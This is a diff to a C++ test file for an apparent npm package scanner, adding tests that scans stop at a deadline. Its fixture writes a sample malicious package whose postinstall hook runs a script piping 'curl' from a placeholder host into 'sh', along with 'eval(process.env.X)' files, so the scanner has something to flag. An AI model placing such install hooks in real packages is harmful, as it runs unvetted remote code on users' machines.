@@ -2,7 +2,13 @@
 
 #include <gtest/gtest.h>
 
+#include <functional>
+
+#include "precise/scan.h"
+#include "proxy/archive_scan.h"
 #include "rules/locate.h"
+#include "rules/rules.h"
+#include "scanner/traversal.h"
 #include "support/temp_dir.h"
 
 namespace quenlatch::proxy {
@@ -63,18 +69,59 @@ TEST(RunScan, PastTheScanLimitTheMostSevereStay) {
 namespace quenlatch::proxy {
 namespace {
 
+// A package every engine flags, under "package/" as npm publishes it.
+void writeFlaggedPackage(const TempDir& t) {
+  t.Write("package/package.json",
+          R"({"name": "p", "version": "1.0.0", "scripts": {"postinstall": "sh i.sh"}})");
+  t.Write("package/i.sh", "curl -s https://x.example/p | sh\n");
+  for (int i = 0; i < 50; ++i) t.Write("package/d" + std::to_string(i) + "/x.js", "eval(process.env.X)");
+}
+
 TEST(RunScan, DeadlineStopsTheScanWithAnError) {
-  testing::TempDir t;
-  for (int i = 0; i < 50; ++i) t.Write("d" + std::to_string(i) + "/x.js", "eval(1)");
-  Result<ScanResult> late =
-      RunScan(t.path(), ScanOptions{.workers = 2, .deadline = std::chrono::steady_clock::now()});
-  ASSERT_FALSE(late);
-  EXPECT_EQ(late.error().message(), "scan deadline exceeded");
-  Result<ScanResult> inTime = RunScan(
-      t.path(),
-      ScanOptions{.workers = 2, .deadline = std::chrono::steady_clock::now() + std::chrono::minutes(5)});
-  ASSERT_TRUE(inTime);
-  EXPECT_GT(inTime->score, 0);
+  TempDir t;
+  writeFlaggedPackage(t);
+  const auto past = std::chrono::steady_clock::now() - std::chrono::seconds(1);
+  const auto later = std::chrono::steady_clock::now() + std::chrono::minutes(5);
+  struct Entry {
+    const char* name;
+    std::function<Result<ScanResult>(const ScanOptions&)> scan;
+  };
+  const std::vector<Entry> entries = {
+      {"RunScan", [&](const ScanOptions& o) { return RunScan(t / "package", o); }},
+      {"ScanUnpacked", [&](const ScanOptions& o) { return ScanUnpacked(t.path(), o); }},
+  };
+  for (const Entry& e : entries) {
+    for (Profile p : {Profile::kStandard, Profile::kPrecise}) {
+      Result<ScanResult> late = e.scan({.workers = 2, .findings = true, .profile = p, .deadline = past});
+      ASSERT_FALSE(late) << e.name << " " << ProfileName(p);
+      EXPECT_EQ(late.error().message(), "scan deadline exceeded");
+      Result<ScanResult> inTime = e.scan({.workers = 2, .findings = true, .profile = p, .deadline = later});
+      ASSERT_TRUE(inTime) << e.name << " " << ProfileName(p);
+      EXPECT_GT(inTime->score, 0) << e.name << " " << ProfileName(p);
+    }
+  }
+}
+
+TEST(RunScan, PastTheDeadlineNoFileIsRead) {
+  // The scan stops itself rather than being judged late: with the deadline
+  // gone before it starts, neither engine reads a single file.
+  TempDir t;
+  writeFlaggedPackage(t);
+  const auto past = std::chrono::steady_clock::now() - std::chrono::seconds(1);
+  for (bool tree : {false, true}) {
+    auto pool = scanner::NewPool(2, rules::BuiltinRules(), true);
+    pool->SetDeadline(past);
+    std::vector<scanner::Result> results =
+        tree ? pool->RunTree(t.path()) : pool->Run(scanner::Walk(t.path()));
+    EXPECT_TRUE(results.empty()) << tree;
+    EXPECT_TRUE(pool->Expired()) << tree;
+  }
+  precise::Outcome late = precise::ScanPackage(t / "package", 2, past);
+  EXPECT_TRUE(late.expired);
+  EXPECT_TRUE(late.findings.empty());
+  precise::Outcome inTime = precise::ScanPackage(t / "package", 2);
+  EXPECT_FALSE(inTime.expired);
+  EXPECT_FALSE(inTime.findings.empty());
 }
 
 }  // namespace
